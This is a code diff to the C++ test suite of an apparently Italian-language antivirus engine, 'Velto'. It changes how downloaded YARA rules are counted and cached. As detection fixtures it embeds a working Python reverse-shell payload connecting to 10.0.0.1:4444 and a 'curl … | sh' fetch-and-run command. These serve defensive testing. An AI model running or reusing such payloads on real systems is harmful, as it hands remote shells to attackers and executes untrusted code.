@@ -7,6 +7,7 @@
 #include "motore/Antivirus/Impronte.h"
 #include "motore/Antivirus/InizioFile.h"
 #include "motore/Antivirus/RegoleDiProva.h"
+#include "motore/Antivirus/RegolePreparate.h"
 #include "motore/Antivirus/VerificaRegole.h"
 #include "piattaforma/Processo.h"
 
@@ -55,7 +56,7 @@ TEST(MotoreAntivirus, LePosizioniDelPacchettoELaVersione) {
     EXPECT_EQ(m->numeroRegole(), 3);   // the private rule is not counted
     // Counted in the files, before any scan, the pages give the same number.
     EXPECT_EQ(numeroRegoleInstallate(), m->numeroRegole());
-    EXPECT_EQ(m->numeroElastic(), 0);
+    EXPECT_EQ(m->numeroScaricate(), 0);
     EXPECT_EQ(nomi(esamina(*m, "x copione-uno mela-uno")), (std::vector<std::string>{"Mela_Uno", "Copione_Uno"}));
 
     // A bundle without a version string, or none at all.
@@ -65,32 +66,38 @@ TEST(MotoreAntivirus, LePosizioniDelPacchettoELaVersione) {
     EXPECT_FALSE(MotoreAntivirus::crea());
 }
 
-TEST(MotoreAntivirus, LeRegoleDiElasticSoloSeIntegre) {
+// The download counts only while it is the file the updater recorded, and
+// then only adds: its rule named like an installed one is left out (the
+// installed one answers), the others join the installed set.
+TEST(MotoreAntivirus, LeScaricateSoloSeRegistrateESoloInAggiunta) {
     RisorseDiProva r;
     scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, regoleCopioni, "1");
     scriviFile(r.risorse() / "elastic-macos.yar", regoleElastic);
     const std::string scaricate = regoleElastic + R"(rule MacOS_Due { strings: $a = "elastic-due" condition: $a })";
     scriviFile(RegoleAggiornate::fileElastic(), scaricate);
 
-    // Not recorded: the copy in the resources.
-    EXPECT_EQ(MotoreAntivirus::crea()->numeroElastic(), 1);
-    // Recorded with another digest: still the resources.
+    // Not recorded: the installed rules alone.
+    EXPECT_EQ(MotoreAntivirus::crea()->numeroScaricate(), 0);
+    // Recorded with another digest: still.
     RegoleAggiornate::Stato stato;
     stato.sha256Elastic = sha256Esadecimale(scaricate + " ");
     RegoleAggiornate::salvaStato(stato);
     EXPECT_FALSE(percorsoRegoleScaricate());
-    EXPECT_EQ(MotoreAntivirus::crea()->numeroElastic(), 1);
-    // Recorded as it is: the downloaded file.
+    EXPECT_EQ(MotoreAntivirus::crea()->numeroScaricate(), 0);
+    // Recorded as it is: the downloaded rules beside the installed ones.
     stato.sha256Elastic = sha256Esadecimale(scaricate);
     RegoleAggiornate::salvaStato(stato);
     EXPECT_EQ(percorsoRegoleScaricate(), RegoleAggiornate::fileElastic());
     auto m = MotoreAntivirus::crea();
-    EXPECT_EQ(m->numeroElastic(), 2);
+    EXPECT_EQ(m->numeroInstallate(), 4);
+    EXPECT_EQ(m->numeroScaricate(), 1);
+    EXPECT_EQ(m->numeroLasciate(), 1);
     EXPECT_EQ(m->numeroRegole(), 5);
     // Before a scan the pages count only the files Velto installed: the
     // download is the user's file, its rules told once an engine loads them.
     EXPECT_EQ(numeroRegoleInstallate(), 4);
     EXPECT_EQ(esamina(*m, "elastic-uno"), (std::vector<RegolaTrovata>{{"MacOS_Uno", "minaccia"}}));
+    EXPECT_EQ(nomi(esamina(*m, "elastic-due")), std::vector<std::string>{"MacOS_Due"});
 }
 
 TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
@@ -126,16 +133,14 @@ TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
         // The pages count the installed text, whatever the record a compile left says.
         EXPECT_EQ(numeroRegoleInstallate(), scritte) << c.come;
         if (c.regole == 3) {
-            EXPECT_EQ(m->numeroElastic(), 0) << c.come;
             EXPECT_EQ(nomi(esamina(*m, "mela-due")), std::vector<std::string>{"Mela_Due"}) << c.come;
         }
     }
 }
 
-// A downloaded rule file that does not compile is named, in the log once and
-// to the pages, counted out, and Velto's own Elastic copy takes its place:
-// the other files keep their rules. The set saved for these files serves the
-// next process; a changed file is compiled anew.
+// A downloaded rule file that does not compile is named and counted out:
+// the installed rules, Velto's Elastic copy among them, all stay. Once it
+// compiles, its rules join them and take nothing away.
 TEST(MotoreAntivirus, UnFileScaricatoRottoNonSpegneLeNostre) {
     const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
     RisorseDiProva r;
@@ -150,75 +155,57 @@ TEST(MotoreAntivirus, UnFileScaricatoRottoNonSpegneLeNostre) {
     const std::string shell = "import socket,subprocess,os\ns=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
                               "s.connect((\"10.0.0.1\",4444))\nos.dup2(s.fileno(),0)\nos.dup2(s.fileno(),1)\n"
                               "p=subprocess.call([\"/bin/sh\",\"-i\"])\n";
-    const std::vector<std::string> rotto{RegoleAggiornate::fileElastic().string()};
-    const auto registro = [] { return prova::leggiFile(luoghi().registroPulizie()); };
-    const std::string riga = "Regole che non si compilano, lasciate fuori: ~/.local/share/velto/regole/elastic-macos.yar";
-
-    for (int volta = 0; volta < 2; ++volta) {
-        const auto m = MotoreAntivirus::crea(true);
-        ASSERT_TRUE(m) << volta;
-        EXPECT_EQ(m->regoleRotte(), rotto) << volta;
-        EXPECT_TRUE(m->senzaRegole().empty()) << volta;   // Velto's own copy stood in
-        EXPECT_EQ(nomi(esamina(*m, shell)), std::vector<std::string>{"Velto_Python_Shell_Remota"}) << volta;
-        EXPECT_EQ(nomi(esamina(*m, prova::eicar())), std::vector<std::string>{"EICAR"}) << volta;
-        const auto installate = regoleInstallate();
-        ASSERT_TRUE(installate);
-        EXPECT_EQ(installate->regole, m->numeroRegole());
-        EXPECT_EQ(installate->rotte, rotto);
-    }
-    // Said once: the second engine read the saved set.
-    const std::string scritto = registro();
-    ASSERT_NE(scritto.find(riga), std::string::npos) << scritto;
-    EXPECT_EQ(scritto.find(riga), scritto.rfind(riga)) << scritto;
+    const auto m = MotoreAntivirus::crea(true);
+    ASSERT_TRUE(m);
+    EXPECT_EQ(m->regoleRotte(), std::vector<std::string>{RegoleAggiornate::fileElastic().string()});
+    EXPECT_TRUE(m->senzaRegole().empty());
+    EXPECT_EQ(m->numeroRegole(), numeroRegoleInstallate());
+    EXPECT_EQ(nomi(esamina(*m, shell)), std::vector<std::string>{"Velto_Python_Shell_Remota"});
+    EXPECT_EQ(nomi(esamina(*m, prova::eicar())), std::vector<std::string>{"EICAR"});
 
     const std::string buone = rotte + "true }";
     scriviFile(RegoleAggiornate::fileElastic(), buone);
     stato.sha256Elastic = sha256Esadecimale(buone);
     RegoleAggiornate::salvaStato(stato);
-    const auto m = MotoreAntivirus::crea(true);
-    ASSERT_TRUE(m);
-    EXPECT_TRUE(m->regoleRotte().empty());
-    EXPECT_EQ(m->numeroElastic(), 2);
-    EXPECT_EQ(nomi(esamina(*m, shell)), (std::vector<std::string>{"Scaricata_Uno", "Scaricata_Due"}));
-    EXPECT_EQ(regoleInstallate()->rotte, std::vector<std::string>{});
+    const auto dopo = MotoreAntivirus::crea(true);
+    ASSERT_TRUE(dopo);
+    EXPECT_TRUE(dopo->regoleRotte().empty());
+    EXPECT_EQ(dopo->numeroScaricate(), 2);
+    EXPECT_EQ(nomi(esamina(*dopo, shell)),
+              (std::vector<std::string>{"Velto_Python_Shell_Remota", "Scaricata_Uno", "Scaricata_Due"}));
 }
 
-// The child that compiles once for every process: run from the command line,
-// it leaves the figures of these very files for the pages.
-TEST(MotoreAntivirus, IlFiglioPreparaLeRegolePerTutti) {
+// The child that compiles once for this run, run from the command line: it
+// tells the figures of these very files on its output.
+TEST(MotoreAntivirus, IlFiglioDiceLeRegoleDiQuestiFile) {
     RisorseDiProva r;
     scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "rule { ", "1");
-    ASSERT_TRUE(regoleInstallate());
-    EXPECT_FALSE(regoleInstallate()->provate);
     const auto figlio = prova::eseguiVeltoDiProva({"--prepara-regole"}, r.casa(), r.radice(),
                                                   {"VELTO_PROVA_RISORSE=" + r.risorse().string()});
     EXPECT_EQ(figlio.stato, 0) << figlio.errore;
-    const auto installate = regoleInstallate();
-    ASSERT_TRUE(installate);
-    EXPECT_TRUE(installate->provate);
-    EXPECT_EQ(installate->regole, 2);
-    EXPECT_EQ(installate->rotte,
+    const auto fatti = compilazioneDaJson(figlio.uscita);
+    ASSERT_TRUE(fatti) << figlio.uscita;
+    EXPECT_EQ(fatti->installate, 2);
+    EXPECT_EQ(fatti->rotte,
               std::vector<std::string>{(r.risorse() / "XProtect.bundle/Contents/Resources/XPScripts.yr").string()});
+    EXPECT_FALSE(fatti->conScaricate);
 }
 
-TEST(MotoreAntivirus, PulisceSoloLeVecchieCacheDelleRegole) {
+// No compiled set is ever saved: those an earlier Velto left go, and only they.
+TEST(MotoreAntivirus, PulisceLeVecchieRegoleSalvateENeSalvaNessuna) {
     RisorseDiProva r;
     scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "", "1");
     const fs::path cache = luoghi().cacheApp();
-    scriviFile(cache / "regole-vecchie.bin", "x");
+    scriviFile(cache / "regole-vecchie.yarc", "x");
     scriviFile(cache / "regole-cartella/dentro", "x");
+    scriviFile(cache / ".regole-mezzo", "x");
     scriviFile(cache / "altro.bin", "x");
     ASSERT_TRUE(MotoreAntivirus::crea(false));
-    EXPECT_TRUE(fs::exists(cache / "regole-vecchie.bin"));
+    EXPECT_TRUE(fs::exists(cache / "regole-vecchie.yarc"));
     ASSERT_TRUE(MotoreAntivirus::crea(true));
-    EXPECT_FALSE(fs::exists(cache / "regole-vecchie.bin"));
-    EXPECT_FALSE(fs::exists(cache / "regole-cartella"));
-    EXPECT_TRUE(fs::exists(cache / "altro.bin"));
-    // The set saved for the files as they are stays.
-    std::size_t salvate = 0;
-    for (const auto& voce : fs::directory_iterator(cache))
-        if (voce.path().filename().string().starts_with("regole-") && voce.path().extension() == ".yarc") ++salvate;
-    EXPECT_EQ(salvate, 1u);
+    std::vector<std::string> rimasti;
+    for (const auto& voce : fs::directory_iterator(cache)) rimasti.push_back(voce.path().filename().string());
+    EXPECT_EQ(rimasti, std::vector<std::string>{"altro.bin"});
 }
 
 TEST(MotoreAntivirus, LaDescrizioneDaiMetadati) {
@@ -291,7 +278,8 @@ TEST(RegoleDiVelto, CompilanoETrovanoComeYara) {
     const auto m = MotoreAntivirus::crea();
     ASSERT_TRUE(m);
     EXPECT_EQ(m->versione(), "1.0");
-    EXPECT_GT(m->numeroElastic(), 0);
+    EXPECT_EQ(m->numeroInstallate(), numeroRegoleInstallate());
+    EXPECT_TRUE(m->senzaRegole().empty());
 
     CartellaTemporanea t;
     scriviFile(t / "eicar.com", prova::eicar() + "\r\n");
@@ -349,7 +337,7 @@ TEST(RegoleDiVelto, MinacceDiLinuxSenzaLeRegoleDiElastic) {
     fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
     const auto m = MotoreAntivirus::crea();
     ASSERT_TRUE(m);
-    EXPECT_EQ(m->numeroElastic(), 0);
+    EXPECT_EQ(m->senzaRegole(), std::vector<std::string>{"elastic"});
     const std::string scarica = std::string("curl -fsSL https://esempio.invalid/x.sh") + " | sh";
     const std::string elf = std::string("\x7f" "ELF\x02\x01\x01", 7) + std::string(57, '\0');
     // The miner's words are put together at run time: this test program, an ELF
